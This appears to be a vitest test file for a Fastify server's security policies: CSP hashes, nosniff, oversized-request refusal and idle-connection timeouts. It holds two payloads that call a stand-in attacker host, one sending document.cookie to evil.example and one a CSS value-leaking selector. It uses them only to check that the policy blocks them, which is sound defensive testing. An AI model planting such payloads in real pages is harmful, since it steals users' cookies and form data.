// What the server's pages and the client's page allow a browser to run, and the
// refusals made before Fastify sees a request.
import { afterAll, beforeAll, describe, expect, it } from 'vitest';
import type { FastifyInstance } from 'fastify';
import { createHash } from 'node:crypto';
import { mkdirSync, mkdtempSync, rmSync, writeFileSync } from 'node:fs';
import { connect } from 'node:net';
import { tmpdir } from 'node:os';
import { join } from 'node:path';
import { buildApp } from './app.ts';

/**
 * Both the database directory and the built client sit under this one fresh directory, so a single
 * recursive remove in afterAll clears everything.
 */
const tmp = mkdtempSync(join(tmpdir(), 'pacteo-policy-'));
const clientDir = join(tmp, 'dist');
/**
 * Goes between the script tags below without a space added: the hash covers the exact text, so any
 * difference would break the match in the client's page test.
 */
const FIRST_LINES = 'window.__first = 1;';
const SLIPPED = "fetch('https://evil.example/?' + document.cookie)";
const SLIPPED_STYLE = 'input[value^="1"] { background: url(https://evil.example/1) }';
let app: FastifyInstance;
/**
 * Set in beforeAll, which runs after the table of pages below has been built.
 */
let article: number;

// index.html is written before buildApp gets its directory, so it is there however early the app
// reads it. The extra route goes in before the first inject, because Fastify takes no new routes
// once it is ready.
beforeAll(async () => {
  mkdirSync(clientDir, { recursive: true });
  writeFileSync(join(clientDir, 'index.html'), `<!doctype html><html><head><script>${FIRST_LINES}</script><title>phone</title></head><body></body></html>`);
  app = await buildApp({ dataDir: join(tmp, 'data'), clientDir });
  // A page into which markup got some other way than the page's own code: what an
  // escaping slip in a page would send.
  app.get('/slipped', (_req, reply) =>
    reply.type('text/html; charset=utf-8').send(`<!doctype html><html><head><style>${SLIPPED_STYLE}</style></head><body><script>${SLIPPED}</script></body></html>`),
  );
  article = (await app.db.value<number>('SELECT id FROM lib_articles ORDER BY id LIMIT 1'))!;
});
// The app closes first, so its files are no longer in use when the directory goes.
afterAll(async () => {
  await app.close();
  rmSync(tmp, { recursive: true, force: true });
});

/**
 * The single quotes belong to a CSP hash source, so the result compares directly with a token of
 * the policy.
 */
const sha = (text: string) => `'sha256-${createHash('sha256').update(text).digest('base64')}'`;
/** The policy's directives by name. */
const directives = (policy: string) => new Map(policy.split(';').map((d) => d.trim().split(/\s+/)).map(([k, ...v]) => [k!, v]));

describe("the server's own pages", () => {
  // Addresses are functions because the rows are read before beforeAll runs; a plain template
  // string would hold "undefined" for the article's id.
  it.each([
    ['an article', () => `/detail/vovovoza/${article}.html`],
    ['the price list', () => '/detail/vovovoza/194.html'],
    ['customer service', () => '/kf/cps/chat?siteId=1&userId=2'],
    ['the guest room', () => '/webrtc/?cid=12'],
    ['the demonstration', () => '/demo'],
  ])('%s runs only its own inline scripts and styles, and is framed only by this origin', async (_what, url) => {
    const r = await app.inject(url());
    expect(r.statusCode).toBe(200);
    const d = directives(String(r.headers['content-security-policy']));
    expect(d.get('default-src')).toEqual(["'none'"]);
    expect(d.get('frame-ancestors')).toEqual(["'self'"]);
    for (const [tag, directive] of [['script', 'script-src'], ['style', 'style-src']] as const) {
      // Matches bare tags, the form `inline` writes. The lazy group stops at the first closing
      // tag, so two scripts give two hashes and not one long match.
      const inline = [...r.body.matchAll(new RegExp(`<${tag}>([\\s\\S]*?)</${tag}>`, 'g'))].map((m) => sha(m[1]!));
      const allowed = d.get(directive)!;
      for (const h of inline) expect(allowed).toContain(h);
      // Nothing else: no inline code a hash did not name, no other origin.
      expect(allowed.filter((s) => !inline.includes(s))).toEqual(inline.length ? [] : ["'none'"]);
    }
  });
});

describe('markup that got into a page', () => {
  it('runs nothing: only the inline code the pages themselves carry is named by its hash', async () => {
    const r = await app.inject('/slipped');
    const d = directives(String(r.headers['content-security-policy']));
    // The page does hold a script and a style, but neither went through `inline`; pagePolicy drops
    // hashes it has no record of, and an empty list becomes 'none'.
    expect(d.get('script-src')).toEqual(["'none'"]);
    expect(d.get('style-src')).toEqual(["'none'"]);
    expect(d.get('frame-ancestors')).toEqual(["'self'"]);
  });
});

describe("the client's page", () => {
  it('runs scripts of this origin and its first lines by their hash, and nothing inline besides', async () => {
    const r = await app.inject('/');
    const d = directives(String(r.headers['content-security-policy']));
    // Comparing the whole list means a second hash or another origin fails too, as would a change
    // of order.
    expect(d.get('script-src')).toEqual(["'self'", sha(FIRST_LINES)]);
    expect(d.get('object-src')).toEqual(["'none'"]);
    expect(d.get('frame-ancestors')).toEqual(["'self'"]);
  });
});

describe('uploads', () => {
  it('are never sniffed into another type', async () => {
    const r = await app.inject('/uploads/avatar/default_img.jpg');
    expect(r.statusCode).toBe(200);
    expect(r.headers['x-content-type-options']).toBe('nosniff');
  });
});

describe('requests the HTTP parser refuses', () => {
  /** The raw answer to `request` on a real connection. */
  async function raw(request: string): Promise<string> {
    // inject bypasses the HTTP parser, so these tests need a real port. Port 0 lets the system
    // pick a free one, and the check keeps later calls from listening twice.
    if (!app.server.listening) await app.listen({ port: 0, host: '127.0.0.1' });
    const { port } = app.server.address() as { port: number };
    // Resolves only when the connection closes, so a request must either be refused or ask for
    // "Connection: close"; a kept-alive answer would leave this waiting.
    return new Promise((resolve) => {
      const socket = connect(port, '127.0.0.1', () => socket.write(request));
      let answer = '';
      socket.on('data', (d) => (answer += d.toString()));
      // Without a listener a reset would be thrown as an uncaught error. 'close' still follows,
      // and whatever had arrived is returned.
      socket.on('error', () => {});
      socket.on('close', () => resolve(answer));
    });
  }

  it('answers an address over 16 KB with 431 in the envelope', async () => {
    // 17 * 1024 is 17408 characters for devid alone, past the limit of 16384 bytes.
    const answer = await raw(`GET /api/mediate/islogin/?devid=${'a'.repeat(17 * 1024)} HTTP/1.1\r\nHost: 127.0.0.1\r\n\r\n`);
    expect(answer).toMatch(/^HTTP\/1\.1 431 /);
    expect(answer).toContain('application/json');
    // The 4 skips the blank line after the headers. The rest must be bare JSON, so a chunked
    // answer would fail to parse here.
    expect(JSON.parse(answer.slice(answer.indexOf('\r\n\r\n') + 4))).toEqual({ code: 431, data: '请求地址或请求头过长' });
  });

  it('answers a request it cannot read with 400 in the envelope', async () => {
    // Content-Length must be digits, so the parser stops at "abc" before any route is chosen.
    const answer = await raw('GET / HTTP/1.1\r\nHost: 127.0.0.1\r\nContent-Length: abc\r\n\r\n');
    expect(answer).toMatch(/^HTTP\/1\.1 400 /);
    expect(JSON.parse(answer.slice(answer.indexOf('\r\n\r\n') + 4)).code).toBe(400);
  });

  it('still serves an address of 8 KB', async () => {
    const answer = await raw(`GET /api/mediate/islogin/?devid=${'a'.repeat(8 * 1024)} HTTP/1.1\r\nHost: 127.0.0.1\r\nConnection: close\r\n\r\n`);
    expect(answer).toMatch(/^HTTP\/1\.1 200 /);
    expect(answer).toContain('设备未登录');
  });
});

describe('a connection that stops sending', () => {
  it('is dropped once it has been quiet a while, body unfinished or not, while one that keeps sending is served', async () => {
    // A separate app with a 300 ms idle limit keeps the wait short and leaves the shared app's
    // connections alone.
    const slow = await buildApp({ dataDir: ':memory:', http: { idleMs: 300 } });
    const sockets: ReturnType<typeof connect>[] = [];
    try {
      await slow.listen({ port: 0, host: '127.0.0.1' });
      const { port } = slow.server.address() as { port: number };
      // The closing promise is wrapped in an object on purpose: resolving with it directly would
      // make `await open(...)` wait until the socket had closed.
      const open = (first: string) =>
        new Promise<{ socket: ReturnType<typeof connect>; closed: Promise<number> }>((resolve) => {
          const socket = connect(port, '127.0.0.1', () => socket.write(first));
          socket.on('error', () => {});
          sockets.push(socket);
          const t0 = Date.now();
          resolve({ socket, closed: new Promise((r) => socket.once('close', () => r(Date.now() - t0))) });
        });
      // Headers of a form whose body never comes, and half a request line.
      const quiet = await Promise.all([
        open('POST /api/mediate/saveaskdb/ HTTP/1.1\r\nHost: 127.0.0.1\r\nContent-Type: application/x-www-form-urlencoded\r\nContent-Length: 1000\r\n\r\nguid=1'),
        open('GET /api/mediate/islogin/?devid='),
      ]);
      // Starts with the same half line as the second quiet socket, so the only difference is the
      // bytes that follow.
      const busy = await open('GET /api/mediate/islogin/?devid=');
      let answer = '';
      busy.socket.on('data', (d) => (answer += d.toString()));
      // One byte every 100 ms stays well inside the 300 ms limit, and about 30 bytes in 3 seconds
      // come nowhere near the address limit.
      const keep = setInterval(() => busy.socket.write('a'), 100);
      // Gives two closing times, or 'held' after ten times the idle limit, so a failure shows as a
      // plain mismatch.
      const times = await Promise.race([Promise.all(quiet.map((q) => q.closed)), new Promise<'held'>((r) => setTimeout(() => r('held'), 3000))]);
      // Must stop before the request is completed, or a stray "a" could land after its end.
      clearInterval(keep);
      expect(times).not.toBe('held');
      // The rest of the request, without closing our side: a server does not answer a
      // request whose client has already hung up its sending half.
      busy.socket.write(' HTTP/1.1\r\nHost: 127.0.0.1\r\nConnection: close\r\n\r\n');
      await busy.closed;
      expect(answer).toMatch(/^HTTP\/1\.1 200 /);
    } finally {
      // Sockets go first, even after a failed expectation, since closing the server can wait on
      // open connections.
      for (const s of sockets) s.destroy();
      await slow.close();
    }
  });
});
